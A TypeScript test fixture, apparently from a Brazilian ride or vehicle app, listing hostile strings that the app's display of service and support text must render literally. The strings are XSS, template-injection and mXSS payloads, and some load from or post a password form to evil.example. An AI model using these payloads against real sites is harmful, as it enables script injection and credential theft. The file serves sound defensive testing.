/**
 * Texts a hostile or broken service could send in any member the app shows: markup that runs
 * script, markup that loads from another host, breakers of attributes, templates and styles,
 * entities, invisible and direction-changing characters, and very long text. Every one must show
 * as the very characters it holds. The ones that would run script either open a dialog or set
 * `window.__hostil`; the elements they would make carry the class `hostil`; the hosts they would
 * reach are under `evil.example`.
 */
export const HOSTILE_TEXTS: readonly string[] = [
  `<script class=hostil>window.__hostil = 'script'</script>`,
  `<img class=hostil src=x onerror="window.__hostil='img';alert('img')">`,
  `<svg class=hostil onload=alert('svg')><circle r=9 /></svg>`,
  `javascript:alert('esquema')`,
  `<a class=hostil href="javascript:alert('link')">clique aqui</a>`,
  `"><img class=hostil src=x onerror=alert('aspas')>`,
  `'><script>window.__hostil='apostrofo'</script><b class=hostil>`,
  `{{ constructor.constructor('alert(1)')() }}`,
  `{{ 7 * 7 }} \${7 * 7} <%= 7 * 7 %>`,
  `<div v-html="'<img src=x onerror=alert(2)>'" class=hostil>v-html</div>`,
  `</style><style class=hostil>body{display:none!important}</style>`,
  `x;}</style><style>*{background:url(http://evil.example/css)}`,
  `\u202Eetalp\u202C \u2067rtl\u2069 zero\u200Bwidth\u200C\u200D\uFEFF\u2060 fim`,
  `&lt;b&gt;negrito&lt;/b&gt; &amp;amp; &quot;aspas&quot; &#60;i&#62; &#x3C;u&#x3E;`,
  `<img class=hostil src=http://evil.example/x>`,
  `<iframe class=hostil src="http://evil.example/frame"></iframe>`,
  `<base href="http://evil.example/"><link class=hostil rel=stylesheet href=http://evil.example/s.css>`,
  `<meta http-equiv="refresh" content="0;url=http://evil.example/">`,
  `<math><mtext><table><mglyph><style><img class=hostil src=x onerror=alert('mxss')>`,
  `<noscript><p title="</noscript><img class=hostil src=x onerror=alert('noscript')>">`,
  `<details class=hostil open ontoggle=alert('details')>`,
  `<input class=hostil autofocus onfocus=alert('foco')>`,
  `data:text/html;base64,PHNjcmlwdD5hbGVydCgnZGF0YScpPC9zY3JpcHQ+`,
  `\\"; alert('barra'); // ' \` \\\\ <!-- --> ]]> <![CDATA[x]]>`,
  `Motorista ${'muito '.repeat(60)}comprido ${'W'.repeat(120)}`,
  `🚗🚨 Ünïcødé ção — “aspas” ‘curvas’ • ½`,
];

/**
 * A support text of the reseller that tries what the service texts try, around the markup the
 * support page really uses: what must stay and what must go.
 */
export const HOSTILE_SUPPORT = [
  '<h3>Central hostil</h3>',
  '<p>Fale com a nossa equipe.<script>window.__hostil = "suporte"</script></p>',
  '<ul><li>Telefone: <a href="tel:+551140028922">(11) 4002-8922</a></li>',
  `<li><a href="javascript:alert('suporte')" class=hostil>Link perigoso</a></li>`,
  `<li><a href=" jav&#x09;ascript:alert('suporte')">Link disfarçado</a></li>`,
  '<li><a href="mailto:suporte@norvia.com.br" onclick="alert(\'clique\')">E-mail</a></li></ul>',
  `<img class=hostil src=x onerror="alert('suporte')"><img class=hostil src=http://evil.example/s.png>`,
  `<svg class=hostil onload="alert('suporte')"></svg><iframe class=hostil src="http://evil.example/"></iframe>`,
  '<p style="position:fixed;inset:0;background:red" class="hostil">Em caso de roubo, ligue 190.</p>',
  '<style>body{display:none}</style><form action="http://evil.example/"><input name=senha></form>',
].join('');
